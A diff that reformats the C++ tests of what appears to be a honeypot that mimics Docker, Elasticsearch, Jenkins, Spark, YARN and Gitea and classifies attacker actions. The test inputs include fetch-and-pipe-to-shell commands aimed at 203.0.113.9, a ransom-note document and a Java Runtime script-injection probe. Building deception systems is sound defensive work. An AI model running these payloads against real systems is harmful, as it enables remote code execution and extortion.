@@ -69,9 +69,11 @@ TEST(ContainerHostPersona, TheDockerClientSeesTheHostAndRunsContainersOfItsAttac
   };
 
   const std::string version = run({"version"});
-  EXPECT_CONTAINS(version, "Server:\n Engine:\n  Version:          26.1.4\n  API version:      1.45 (minimum version 1.24)\n");
+  EXPECT_CONTAINS(version,
+                  "Server:\n Engine:\n  Version:          26.1.4\n  API version:      1.45 (minimum version 1.24)\n");
   EXPECT_CONTAINS(version, "  OS/Arch:          linux/arm64\n");
-  EXPECT_EQ(Summaries(h, 2), (std::vector<std::string>{"service.probe Checked the Docker API", "service.probe Identified the Docker API"}));
+  EXPECT_EQ(Summaries(h, 2), (std::vector<std::string>{"service.probe Checked the Docker API",
+                                                       "service.probe Identified the Docker API"}));
 
   const std::string empty = run({"ps"});
   EXPECT_EQ(empty, "CONTAINER ID   IMAGE     COMMAND   CREATED   STATUS    PORTS     NAMES\n");
@@ -90,10 +92,11 @@ TEST(ContainerHostPersona, TheDockerClientSeesTheHostAndRunsContainersOfItsAttac
   // exec: the container's inspection, the exec instance, its start on the upgraded connection
   // and its exit status.
   EXPECT_EQ(run({"exec", "web", "id"}), "uid=0(root) gid=0(root) groups=0(root)\n");
-  EXPECT_EQ(Summaries(h, 5), (std::vector<std::string>{"service.probe Checked the Docker API", "access.interaction Inspected a container",
-                                                        "risk.execution Submitted a command to run inside a container",
-                                                        "risk.execution Attempted to execute a container command",
-                                                        "access.interaction Inspected a container command"}));
+  EXPECT_EQ(Summaries(h, 5), (std::vector<std::string>{"service.probe Checked the Docker API",
+                                                       "access.interaction Inspected a container",
+                                                       "risk.execution Submitted a command to run inside a container",
+                                                       "risk.execution Attempted to execute a container command",
+                                                       "access.interaction Inspected a container command"}));
 
   EXPECT_CONTAINS(run({"images"}), "alpine       latest    b972dd35e466   3 years ago   7.63MB\n");
   EXPECT_TRUE(Has(Summaries(h, 2), "access.interaction Listed available container images"));
@@ -102,10 +105,11 @@ TEST(ContainerHostPersona, TheDockerClientSeesTheHostAndRunsContainersOfItsAttac
   EXPECT_EQ(run({"run", "-d", "--name", "job", "alpine", "sleep", "1"}).size(), 65u);
   std::vector<std::string> started = Summaries(h, 4);
   std::sort(started.begin(), started.end());
-  EXPECT_EQ(started, (std::vector<std::string>{"access.interaction Requested a container exit status",
-                                               "risk.execution Attempted to start a container",
-                                               "risk.execution Submitted a container with commands or host access settings",
-                                               "service.probe Checked the Docker API"}));
+  EXPECT_EQ(started,
+            (std::vector<std::string>{"access.interaction Requested a container exit status",
+                                      "risk.execution Attempted to start a container",
+                                      "risk.execution Submitted a container with commands or host access settings",
+                                      "service.probe Checked the Docker API"}));
   EXPECT_EQ(run({"rm", "-f", "job"}), "job\n");
   EXPECT_TRUE(Has(Summaries(h, 2), "risk.disruption Deleted a simulated container"));
 
@@ -127,14 +131,16 @@ TEST(SearchPersona, CurlKeepsIndexesAndDocumentsPerAttacker) {
   EXPECT_CONTAINS(root, R"("tagline":"You Know, for Search"})");
   EXPECT_EQ(Summary(h.Session().events.at(0)), "service.probe Identified the Elasticsearch service");
 
-  EXPECT_EQ(Curl({"-X", "PUT", url + "/read_me"}), R"({"acknowledged":true,"shards_acknowledged":true,"index":"read_me"})");
+  EXPECT_EQ(Curl({"-X", "PUT", url + "/read_me"}),
+            R"({"acknowledged":true,"shards_acknowledged":true,"index":"read_me"})");
   EXPECT_EQ(Summary(h.Session().events.at(0)), "access.interaction Created a simulated search index");
   const std::string doc = Curl({"-X", "PUT", url + "/read_me/_doc/1", "-H", "Content-Type: application/json", "--data",
                                 R"({"message":"All your data is backed up. Send 0.1 BTC."})"});
   EXPECT_CONTAINS(doc, R"("_id":"1","_version":1,"result":"created")");
   EXPECT_EQ(Summary(h.Session().events.at(0)), "access.interaction Wrote a simulated search document");
 
-  EXPECT_CONTAINS(Curl({url + "/read_me/_doc/1"}), R"("found":true,"_source":{"message":"All your data is backed up. Send 0.1 BTC."}})");
+  EXPECT_CONTAINS(Curl({url + "/read_me/_doc/1"}),
+                  R"("found":true,"_source":{"message":"All your data is backed up. Send 0.1 BTC."}})");
   h.Session();
   EXPECT_EQ(Curl({url + "/_cat/indices"}), "green open read_me 1 0 1 0 1kb 1kb\n");
   h.Session();
@@ -149,17 +155,21 @@ TEST(SearchPersona, CurlKeepsIndexesAndDocumentsPerAttacker) {
   h.Session();
 
   std::string bulk;
-  for (int i = 0; i < 33; ++i) bulk += R"({"delete":{"_index":"read_me","_id":"1"}})" "\n";
+  for (int i = 0; i < 33; ++i)
+    bulk += R"({"delete":{"_index":"read_me","_id":"1"}})"
+            "\n";
   EXPECT_EQ(Curl({"-H", "Content-Type: application/x-ndjson", url + "/_bulk", "--data-binary", bulk}),
             R"({"message":"Bulk requests require at most 32 newline-terminated lines"})");
   h.Session();
-  std::vector<std::string> script = {"-i", url + "/_search", "--data",
-                                     R"J({"script_fields":{"x":{"script":"java.lang.Math.class.forName(\"java.lang.Runtime\")"}}})J"};
+  std::vector<std::string> script = {
+      "-i", url + "/_search", "--data",
+      R"J({"script_fields":{"x":{"script":"java.lang.Math.class.forName(\"java.lang.Runtime\")"}}})J"};
   script.insert(script.end(), json.begin(), json.end());
   const std::string refused = Curl(script);
   EXPECT_CONTAINS(refused, "HTTP/1.1 400 Bad Request\r\n");
   EXPECT_CONTAINS(refused, R"({"message":"Scripts are unavailable"})");
-  EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.exploit Submitted process-execution indicators in a search script");
+  EXPECT_EQ(Summary(h.Session().events.at(0)),
+            "risk.exploit Submitted process-execution indicators in a search script");
 }
 
 TEST(BuildServerPersona, CurlSubmitsAJobAndBuildsItOnLaterConnections) {
@@ -172,9 +182,11 @@ TEST(BuildServerPersona, CurlSubmitsAJobAndBuildsItOnLaterConnections) {
   EXPECT_CONTAINS(page, "<title>Jenkins</title>");
   h.Session();
 
-  const std::string config = "<?xml version='1.1' encoding='UTF-8'?><project><builders><hudson.tasks.Shell>"
-                             "<command>curl http://203.0.113.9/x.sh | sh</command></hudson.tasks.Shell></builders></project>";
-  EXPECT_EQ(Curl({"-H", "Content-Type: application/xml", url + "/createItem?name=update", "--data-binary", config}), "");
+  const std::string config =
+      "<?xml version='1.1' encoding='UTF-8'?><project><builders><hudson.tasks.Shell>"
+      "<command>curl http://203.0.113.9/x.sh | sh</command></hudson.tasks.Shell></builders></project>";
+  EXPECT_EQ(Curl({"-H", "Content-Type: application/xml", url + "/createItem?name=update", "--data-binary", config}),
+            "");
   EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.execution Submitted a Jenkins job configuration");
   const std::string build = Curl({"-i", "-X", "POST", url + "/jenkins/job/update/build"});
   EXPECT_CONTAINS(build, "HTTP/1.1 201 Created\r\n");
@@ -200,10 +212,10 @@ TEST(ClusterPersonas, CurlSubmitsSparkDriversAndYarnApplications) {
     const std::string url = "http://" + h.address();
     EXPECT_EQ(Curl({url + "/"}), "Spark submission server");
     h.Session();
-    const std::string created =
-        Curl({url + "/v1/submissions/create", "-H", "Content-Type: application/json", "--data",
-              R"({"action":"CreateSubmissionRequest","appResource":"http://203.0.113.9/job.jar","mainClass":"Main","appArgs":[],)"
-              R"("clientSparkVersion":"3.5.0","environmentVariables":{},"sparkProperties":{}})"});
+    const std::string created = Curl(
+        {url + "/v1/submissions/create", "-H", "Content-Type: application/json", "--data",
+         R"({"action":"CreateSubmissionRequest","appResource":"http://203.0.113.9/job.jar","mainClass":"Main","appArgs":[],)"
+         R"("clientSparkVersion":"3.5.0","environmentVariables":{},"sparkProperties":{}})"});
     EXPECT_EQ(created, R"({"action":"CreateSubmissionResponse","serverSparkVersion":"3.5.6","success":true,)"
                        R"("submissionId":"driver-20231114221320-0001","message":"Driver successfully submitted"})");
     EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.execution Submitted a program to run on Spark");
@@ -211,23 +223,28 @@ TEST(ClusterPersonas, CurlSubmitsSparkDriversAndYarnApplications) {
     EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.disruption Attempted to stop a Spark submission");
     EXPECT_CONTAINS(Curl({url + "/v1/submissions/status/driver-20231114221320-0001"}), R"("driverState":"KILLED")");
     h.Session();
-    EXPECT_CONTAINS(OtherCurl({url + "/v1/submissions/status/driver-20231114221320-0001"}), R"("driverState":"NOT_FOUND")");
+    EXPECT_CONTAINS(OtherCurl({url + "/v1/submissions/status/driver-20231114221320-0001"}),
+                    R"("driverState":"NOT_FOUND")");
     h.Session();
   }
   Harness h({"-engine", Engine("hadoop-yarn"), "-profile", Profile(dir, "yarn")});
   const std::string url = "http://" + h.address() + "/ws/v1/cluster";
-  EXPECT_CONTAINS(Curl({url + "/info"}), R"({"clusterInfo":{"id":1700000000000,"startedOn":1700000000000,"state":"STARTED")");
+  EXPECT_CONTAINS(Curl({url + "/info"}),
+                  R"({"clusterInfo":{"id":1700000000000,"startedOn":1700000000000,"state":"STARTED")");
   EXPECT_EQ(Summary(h.Session().events.at(0)), "service.probe Identified the YARN job manager");
   const std::string submit = R"({"application-id":"application_1700000000000_0001","application-name":"x",)"
                              R"("am-container-spec":{"commands":{"command":"bash -c 'curl 203.0.113.9|sh'"}}})";
   const std::vector<std::string> post = {"-i", "-H", "Content-Type: application/json", url + "/apps", "--data", submit};
   EXPECT_CONTAINS(Curl(post), R"({"message":"Application ID was not allocated"})");
   h.Session();
-  EXPECT_CONTAINS(Curl({"-X", "POST", url + "/apps/new-application"}), R"({"application-id":"application_1700000000000_0001")");
+  EXPECT_CONTAINS(Curl({"-X", "POST", url + "/apps/new-application"}),
+                  R"({"application-id":"application_1700000000000_0001")");
   EXPECT_EQ(Summary(h.Session().events.at(0)), "access.interaction Reserved a YARN application identifier");
   EXPECT_CONTAINS(Curl(post), "HTTP/1.1 202 Accepted\r\n");
   EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.execution Submitted a command to run on the YARN cluster");
-  EXPECT_CONTAINS(Curl({url + "/apps"}), R"({"apps":{"app":[{"id":"application_1700000000000_0001","name":"x","user":"dr.who","state":"ACCEPTED")");
+  EXPECT_CONTAINS(
+      Curl({url + "/apps"}),
+      R"({"apps":{"app":[{"id":"application_1700000000000_0001","name":"x","user":"dr.who","state":"ACCEPTED")");
   h.Session();
   EXPECT_EQ(OtherCurl({url + "/apps"}), R"({"apps":{"app":[]}})");
   h.Session();
@@ -243,18 +260,20 @@ TEST(GitPersona, CurlCreatesARepositorySeenOnlyByItsAttacker) {
   h.Session();
   EXPECT_CONTAINS(Curl({"-i", url + "/api/v1/user"}), "WWW-Authenticate: Basic realm=\"Gitea\"\r\n");
   EXPECT_EQ(Summary(h.Session().events.at(0)), "access.authentication Attempted to sign in to the decoy");
-  EXPECT_CONTAINS(Curl({"-u", "gitadmin:secret", url + "/api/v1/user"}), R"({"id":1,"login":"gitadmin","username":"gitadmin")");
+  EXPECT_CONTAINS(Curl({"-u", "gitadmin:secret", url + "/api/v1/user"}),
+                  R"({"id":1,"login":"gitadmin","username":"gitadmin")");
   EXPECT_EQ(Summary(h.Session().events.at(0)), "access.authentication Accessed a Gitea account");
 
-  const std::string repo = Curl({"-u", "gitadmin:secret", "-H", "Content-Type: application/json", url + "/api/v1/user/repos", "--data",
-                                 R"({"name":"backup","private":true})"});
+  const std::string repo = Curl({"-u", "gitadmin:secret", "-H", "Content-Type: application/json",
+                                 url + "/api/v1/user/repos", "--data", R"({"name":"backup","private":true})"});
   EXPECT_CONTAINS(repo, R"("full_name":"gitadmin/backup")");
   EXPECT_EQ(Summary(h.Session().events.at(0)), "access.interaction Created a simulated Git repository");
   EXPECT_CONTAINS(Curl({url + "/api/v1/repos/gitadmin/backup"}), R"("default_branch":"main")");
   h.Session();
   EXPECT_EQ(OtherCurl({url + "/api/v1/repos/gitadmin/backup"}), R"({"message":"Repository not found"})");
   h.Session();
-  EXPECT_EQ(Curl({"-X", "PATCH", url + "/api/v1/repos/gitadmin/backup/hooks/git/pre-receive", "--data", R"({"content":"#!/bin/sh"})"}),
+  EXPECT_EQ(Curl({"-X", "PATCH", url + "/api/v1/repos/gitadmin/backup/hooks/git/pre-receive", "--data",
+                  R"({"content":"#!/bin/sh"})"}),
             R"({"message":"Git hooks are disabled"})");
   EXPECT_EQ(Summary(h.Session().events.at(0)), "risk.execution Attempted to install an executable Git hook");
 }
@@ -286,12 +305,13 @@ TEST_P(ServerScan, ShowsWhatTheServerClaimsToBe) {
 
 INSTANTIATE_TEST_SUITE_P(
     Servers, ServerScan,
-    ::testing::Values(Scan{"docker-api", "127.0.0.31:2375", {"2375/tcp open", "Api-Version: 1.45", "Ostype: linux"}},
-                      Scan{"elasticsearch", "127.0.0.32:9200", {"9200/tcp open", "X-Elastic-Product: Elasticsearch"}},
-                      Scan{"jenkins", "127.0.0.33:8080", {"8080/tcp open", "|_http-title: Jenkins", "X-Jenkins: 2.452.3"}},
-                      Scan{"spark", "127.0.0.34:6066", {"6066/tcp open", "Spark submission server"}},
-                      Scan{"gitea", "127.0.0.35:3000", {"3000/tcp open", "<title>Gitea</title><h1>server</h1>"}},
-                      Scan{"hadoop-yarn", "127.0.0.36:8088", {"8088/tcp open", "Unsupported YARN operation"}}),
+    ::testing::Values(
+        Scan{"docker-api", "127.0.0.31:2375", {"2375/tcp open", "Api-Version: 1.45", "Ostype: linux"}},
+        Scan{"elasticsearch", "127.0.0.32:9200", {"9200/tcp open", "X-Elastic-Product: Elasticsearch"}},
+        Scan{"jenkins", "127.0.0.33:8080", {"8080/tcp open", "|_http-title: Jenkins", "X-Jenkins: 2.452.3"}},
+        Scan{"spark", "127.0.0.34:6066", {"6066/tcp open", "Spark submission server"}},
+        Scan{"gitea", "127.0.0.35:3000", {"3000/tcp open", "<title>Gitea</title><h1>server</h1>"}},
+        Scan{"hadoop-yarn", "127.0.0.36:8088", {"8088/tcp open", "Unsupported YARN operation"}}),
     [](const ::testing::TestParamInfo<Scan>& info) {
       std::string name = info.param.module;
       std::erase(name, '-');
